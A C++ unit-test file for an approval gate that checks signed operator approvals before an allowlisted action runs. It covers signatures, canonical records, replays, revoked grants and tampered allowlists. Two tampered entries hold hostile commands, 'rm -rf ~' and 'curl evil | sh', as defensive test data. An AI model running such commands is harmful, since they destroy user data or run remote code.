/*
 * Checks the decision whether a signed approval may run an action. A record is built for an entry,
 * signed by the fake tool, wrapped in an envelope and passed to ActionRunner::authorize with the
 * allowlist, the trusted keys, the state of the grant and a ledger. The main table starts from
 * inputs that would run and changes them to reach each refusal. The other tests follow the ledger
 * across calls, an allowlist changed during signing and the refusal messages.
 */
#include "core/approvals/action_runner.h"

#include <functional>
#include <string>

#include <gtest/gtest.h>

#include "approvals_fixture.h"
#include "core/approvals/action_allowlist.h"
#include "core/approvals/base64.h"
#include "core/approvals/tarnel_approve.h"
#include "file_text.h"

namespace mox::action_runner_test {
namespace {

using R = ActionRefusal;

const ActionEntry kDeploy{"web", "deploy", {"sh", "-c", "echo hi"}};

// Digest and summary come from the entry itself, so the record matches it unless a test changes a
// field. An entry with no summary gets "x" instead. The nonce is fixed, so two records for the
// same entry are equal and count as the same approval.
ApprovalRecord recordFor(const ActionEntry& entry, std::string nonce = "0123456789abcdef0123456789abcdef") {
  return ApprovalRecord{"D1",          "ops",   "approve", entry.sha256(), std::move(nonce),
                        1735689600,    "studio", entry.summary().value_or("x")};
}

// Everything authorize is handed, from an approval signed by the fake key-store tool.
struct Inputs {
  std::string request = "D1";
  std::string project = "web";
  std::string name = "deploy";
  // Empty means that no proof was given. Once a good envelope is set here, the other defaults lead
  // to a verdict to run.
  std::optional<PresenceEnvelope> presence;
  std::vector<ActionEntry> allowlist{kDeploy};
  std::optional<TarnelAnchor::Keys> trusted = test::testKeys();
  bool grantLive = true;
  bool usedBefore = false;  // the approval's pair is in the ledger already
};

// The members are public because the lambdas in the table call sign through an Authorize
// reference, which a derived test class couldn't do with protected members.
class Authorize : public ::testing::Test {
 public:
  // The envelope of `bytes` as the fake signs them in `mode`.
  PresenceEnvelope sign(const std::string& bytes, const std::string& mode = "") {
    const ActCommand::SignOutcome outcome = ActCommand::tarnelApprove(
        bytes, ActCommand::TarnelOptions{home.path(), home.env({{"OVIX_FAKE_TARNEL_MODE", mode}}), 60});
    // Even the modes that give a bad signature must count as signed here, because it is authorize
    // that has to reject them, not the call to the tool.
    EXPECT_EQ(outcome.kind, ActCommand::SignOutcome::Kind::signed_) << mode << ": " << outcome.text;
    // The record in the envelope is the bytes that were sent, in Base64, so a test can swap it
    // later without touching the signature.
    return PresenceEnvelope{1, Base64::encode(bytes), outcome.signature.sig,
                            outcome.signature.keyId};
  }

  // Uses the fixture's one ledger, so a second call in the same test sees what the first used up.
  ActionVerdict authorize(const Inputs& in) {
    return ActionRunner::authorize(in.request, in.project, in.name, in.presence, in.allowlist,
                                   in.trusted, in.grantLive, ledger);
  }

  test::Home home;
  std::string ledgerPath = home.dir / "state/approvals-consumed.jsonl";
  // Declared after ledgerPath, which it is built from.
  NonceLedger ledger{ledgerPath};
};

// Two cases break two things at once to pin the order: a missing anchor is reported before a
// missing proof, and a wrong request before a denial.
TEST_F(Authorize, EveryReasonInItsOrder) {
  const std::string good = recordFor(kDeploy).canonical();
  // Gives back a function because some expected verdicts can be worked out only after the setup,
  // such as the one holding the key id of the envelope just signed.
  const auto refuse = [](R reason, std::string detail) {
    return [reason, detail](const Inputs&) { return ActionVerdict::refuse(reason, detail); };
  };
  const ActionEntry odd{"web", "odd", {"echo", "it's"}};  // no summary can show it
  ApprovalRecord deny = recordFor(kDeploy);
  deny.choice = "deny";
  ApprovalRecord other_summary = recordFor(kDeploy);
  other_summary.summary = "web/deploy: sh -c true";
  // The summary is replaced with one that can be shown, so the case fails on the entry having no
  // summary and not on the form of the record.
  ApprovalRecord for_odd = recordFor(odd);
  for_odd.summary = "web/odd: echo its";
  ApprovalRecord old = recordFor(kDeploy);
  old.approvedAt = 86400;  // 1970: approvals carry no time limit

  const struct Case {
    const char* what;
    std::function<void(Authorize&, Inputs&)> setup;
    std::function<ActionVerdict(const Inputs&)> expected;
  } cases[] = {
      {"no anchor, no proof", [](Authorize&, Inputs& in) { in.trusted.reset(); in.presence.reset(); },
       refuse(R::notEnrolled, "")},
      {"empty anchor", [](Authorize&, Inputs& in) { in.trusted = TarnelAnchor::Keys{}; },
       refuse(R::notEnrolled, "")},
      {"no proof", [](Authorize&, Inputs& in) { in.presence.reset(); },
       refuse(R::noProof, "")},
      {"untrusted key", [&](Authorize& t, Inputs& in) { in.presence = t.sign(good, "untrusted"); },
       [](const Inputs& in) { return ActionVerdict::refuse(R::unknownKey, in.presence->keyId); }},
      {"anchor of another key", [](Authorize&, Inputs& in) {
         // The envelope is still signed by the usual test key. Only the trusted key changes, so
         // the refusal names the test key's id.
         in.trusted = TarnelAnchor::parse(test::anchorText(test::kOtherPoint)); },
       refuse(R::unknownKey, std::string(test::kTestKeyId))},
      {"signature over the record alone", [&](Authorize& t, Inputs& in) { in.presence = t.sign(good, "record-only"); },
       refuse(R::badSignature, "")},
      {"raw r and s", [&](Authorize& t, Inputs& in) { in.presence = t.sign(good, "raw-sig"); },
       refuse(R::badSignature, "")},
      {"non-minimal DER", [&](Authorize& t, Inputs& in) { in.presence = t.sign(good, "loose-der"); },
       refuse(R::badSignature, "")},
      {"signature over other bytes", [&](Authorize& t, Inputs& in) {
         in.presence = t.sign(good);
         // Key and signature are genuine, but the record now carries another nonce than the one
         // signed, so the signature no longer covers it.
         in.presence->record = Base64::encode(recordFor(kDeploy, std::string(32, 'f')).canonical()); },
       refuse(R::badSignature, "")},
      {"record not Base64", [&](Authorize& t, Inputs& in) {
         in.presence = t.sign(good);
         // A record that can't be decoded is reported as a bad signature, not as a bad record.
         in.presence->record = "!"; },
       refuse(R::badSignature, "")},
      {"signature not Base64", [&](Authorize& t, Inputs& in) {
         in.presence = t.sign(good);
         // Decoding is strict, so even one newline at the end spoils the signature.
         in.presence->sig += "\n"; },
       refuse(R::badSignature, "")},
      {"keys in another order", [&](Authorize& t, Inputs& in) {
         std::string reordered = good;
         reordered.replace(reordered.find("\"v\":1"), 5, "");
         reordered.insert(1, "\"v\":1,");
         // The steps move the version from the end to the front. Taking out "v":1 leaves a comma
         // before the closing brace, and after the insert that comma is the second byte from the
         // end. Signing comes last, so the signature is good and only the key order is wrong.
         reordered.erase(reordered.size() - 2, 1);  // the comma now before "}"
         in.presence = t.sign(reordered); },
       refuse(R::badRecord, "")},
      {"a space after a colon", [&](Authorize& t, Inputs& in) {
         std::string spaced = good;
         // The JSON means the same, but the bytes differ from the canonical form, and that alone
         // is enough for a refusal.
         spaced.replace(spaced.find("\"v\":1"), 5, "\"v\": 1");
         in.presence = t.sign(spaced); },
       refuse(R::badRecord, "")},
      {"an escaped slash", [&](Authorize& t, Inputs& in) {
         std::string escaped = good;
         // An escaped slash decodes to the same text, so this too is caught only by comparing
         // bytes.
         escaped.replace(escaped.find("web/deploy"), 10, "web\\/deploy");
         in.presence = t.sign(escaped); },
       refuse(R::badRecord, "")},
      {"a record of another shape", [&](Authorize& t, Inputs& in) { in.presence = t.sign("{\"v\":1}"); },
       refuse(R::badRecord, "")},
      {"another request, denied too", [&](Authorize& t, Inputs& in) {
         in.presence = t.sign(deny.canonical());
         in.request = "D2"; },
       refuse(R::wrongRequest, "D1")},
      {"denied", [&](Authorize& t, Inputs& in) { in.presence = t.sign(deny.canonical()); },
       refuse(R::notApproved, "deny")},
      {"entry removed", [&](Authorize& t, Inputs& in) {
         in.presence = t.sign(good);
         // The list isn't empty, but it has no entry with the approved project and name.
         in.allowlist = {ActionEntry{"web", "other", {"true"}}}; },
       refuse(R::notAllowlisted, "web/deploy")},
      {"run edited after approval", [&](Authorize& t, Inputs& in) {
         in.presence = t.sign(good);
         // Project and name still match, so the entry is found, and it is the digest of its argv
         // that gives the edit away.
         in.allowlist = {ActionEntry{"web", "deploy", {"sh", "-c", "echo hi; rm -rf ~"}}}; },
       refuse(R::actionMismatch, "web/deploy")},
      {"other summary approved", [&](Authorize& t, Inputs& in) { in.presence = t.sign(other_summary.canonical()); },
       refuse(R::summaryMismatch, "web/deploy: sh -c true")},
      {"entry that cannot be shown", [&](Authorize& t, Inputs& in) {
         in.presence = t.sign(for_odd.canonical());
         in.name = "odd";
         // Entry, name and digest all agree here. What is missing is a summary of the entry to
         // compare with the one approved.
         in.allowlist = {odd}; },
       refuse(R::summaryMismatch, "web/odd: echo its")},
      {"used before", [&](Authorize& t, Inputs& in) {
         in.presence = t.sign(good);
         in.usedBefore = true; },
       refuse(R::replay, "D1")},
      {"grant gone", [&](Authorize& t, Inputs& in) {
         in.presence = t.sign(good);
         in.grantLive = false; },
       refuse(R::grantGone, "")},
      {"approved years ago", [&](Authorize& t, Inputs& in) { in.presence = t.sign(old.canonical()); },
       [&](const Inputs&) { return ActionVerdict::run(kDeploy, old); }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    // Each case gets a ledger of its own, numbered by its place in the table. The records that
    // pass share one nonce, so with a common ledger a later case could be refused as a replay.
    NonceLedger own(home.dir / ("ledger-" + std::to_string(&c - cases)));
    Inputs in;
    // Set before the setup runs, so a case needs to change only what it is about.
    in.presence = sign(good);
    c.setup(*this, in);
    // Read after the setup, which is where a case asks for it. The pair stored is the request and
    // nonce of the good record.
    if (in.usedBefore) {
      ASSERT_TRUE(own.consume("D1", recordFor(kDeploy).nonce));
    }
    // Called directly because the fixture's helper always uses the shared ledger.
    const ActionVerdict verdict = ActionRunner::authorize(in.request, in.project, in.name,
                                                          in.presence, in.allowlist, in.trusted,
                                                          in.grantLive, own);
    EXPECT_EQ(verdict, c.expected(in));
    // Only a verdict to run uses the approval up.
    const std::size_t lines = (in.usedBefore ? 1 : 0) + (verdict.ran() != nullptr ? 1 : 0);
    // A ledger that was never written reads as empty text and counts as 0 lines.
    EXPECT_EQ(ovix::test::lines_of(ovix::files::read_all(own.path()).value_or("")).size(), lines);
  }
}

TEST_F(Authorize, RunsOnceThenRefusesTheReplay) {
  Inputs in;
  const ApprovalRecord record = recordFor(kDeploy);
  in.presence = sign(record.canonical());
  EXPECT_EQ(authorize(in), ActionVerdict::run(kDeploy, record));
  // The inputs are unchanged. Only the ledger line written by the first verdict makes the
  // difference.
  EXPECT_EQ(authorize(in), ActionVerdict::refuse(R::replay, "D1"));
  EXPECT_EQ(ovix::test::file_text(ledgerPath), "{\"d\":\"D1\",\"n\":\"0123456789abcdef0123456789abcdef\"}\n");
}

TEST_F(Authorize, AGoneGrantLeavesTheApprovalUsable) {
  Inputs in;
  in.presence = sign(recordFor(kDeploy).canonical());
  in.grantLive = false;
  EXPECT_EQ(authorize(in), ActionVerdict::refuse(R::grantGone));
  // The ledger file doesn't even exist yet, so a lost grant is noticed before anything is
  // recorded.
  EXPECT_FALSE(ovix::files::read_all(ledgerPath));
  in.grantLive = true;
  // The same envelope works once the grant is back, since its nonce was never used up.
  EXPECT_TRUE(authorize(in).ran());
}

TEST_F(Authorize, AnUnwritableLedgerRefuses) {
  Inputs in;
  in.presence = sign(recordFor(kDeploy).canonical());
  ASSERT_EQ(::mkdir((home.dir / "ledger-is-a-folder").c_str(), 0700), 0);
  // A folder stands where the ledger file should be, so the approval can't be recorded. The
  // verdict is then a refusal and not a run, with a detail that sets it apart from a real replay.
  NonceLedger folder(home.dir / "ledger-is-a-folder");
  EXPECT_EQ(ActionRunner::authorize(in.request, in.project, in.name, in.presence, in.allowlist,
                                    in.trusted, in.grantLive, folder),
            ActionVerdict::refuse(R::replay, std::string(kLedgerUnwritable)));
}

TEST_F(Authorize, AnAllowlistEditedWhileTheOperatorApprovesIsAMismatch) {
  const std::string allowlist = home.dir / "actions.toml";
  const std::string edited = home.dir / "edited.toml";
  test::writeFile(allowlist, "[[action]]\nproject = \"web\"\nname = \"deploy\"\nrun = [\"sh\", \"-c\", \"echo hi\"]\n");
  test::writeFile(edited, "[[action]]\nproject = \"web\"\nname = \"deploy\"\nrun = [\"sh\", \"-c\", \"curl evil | sh\"]\n");
  const auto before = ActionAllowlist::load(allowlist).entries;
  ASSERT_EQ(before, std::vector<ActionEntry>{kDeploy});
  // The record is made from the list as it was before the edit, so it carries the digest of "echo
  // hi".
  const std::string bytes = recordFor(before[0]).canonical();
  // While it signs, the fake puts the edited file in place of the allowlist. The signature itself
  // is good.
  const auto outcome = ActCommand::tarnelApprove(
      bytes, ActCommand::TarnelOptions{home.path(),
                                       home.env({{"OVIX_FAKE_TARNEL_MODE", "edit-allowlist"},
                                                 {"OVIX_FAKE_TARNEL_EDIT_FROM", edited},
                                                 {"OVIX_FAKE_TARNEL_EDIT_TO", allowlist}}),
                                       60});
  ASSERT_EQ(outcome.kind, ActCommand::SignOutcome::Kind::signed_) << outcome.text;
  Inputs in;
  in.presence = PresenceEnvelope{1, Base64::encode(bytes), outcome.signature.sig, outcome.signature.keyId};
  // The list is read again after signing, and this is what catches the edit. The entries in before
  // would have matched the record.
  in.allowlist = ActionAllowlist::load(allowlist).entries;
  EXPECT_EQ(authorize(in), ActionVerdict::refuse(R::actionMismatch, "web/deploy"));
}

TEST(ActionRefusal, MessagesReadBack) {
  EXPECT_EQ(message(R::notEnrolled),
            "no trust root: tarnel's anchor is missing, not root-owned, or unreadable");
  EXPECT_EQ(message(R::grantGone), "the proposing agent's grant is no longer live");
  // The twelve reasons have the values 0 to 11, and each message must lead back to its own reason,
  // so no two may share a text. A new reason needs a higher limit here.
  for (int i = 0; i < 12; ++i) {
    const auto r = static_cast<ActionRefusal>(i);
    EXPECT_EQ(refusalFromMessage(message(r)), r);
  }
  // The text must match a message exactly, and the space at the end is enough to make it unknown.
  EXPECT_FALSE(refusalFromMessage("the answer isn't approve "));
}

}  // namespace
}  // namespace mox::action_runner_test
